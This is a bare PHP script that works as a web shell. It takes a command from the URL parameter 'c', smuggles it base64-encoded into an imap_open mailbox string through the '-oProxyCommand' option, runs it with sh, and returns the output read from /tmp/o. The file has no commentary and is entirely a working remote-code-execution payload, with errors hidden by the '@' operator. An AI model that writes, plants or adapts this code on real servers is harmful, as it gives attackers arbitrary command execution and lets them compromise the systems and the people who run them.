<?php
$c = base64_encode($_GET['c'] . ' >/tmp/o 2>&1');
$box = '{x -oProxyCommand=echo' . "\t" . $c . "|base64\t-d|sh}:143/imap}INBOX";
@imap_open($box, '', '');
readfile('/tmp/o');
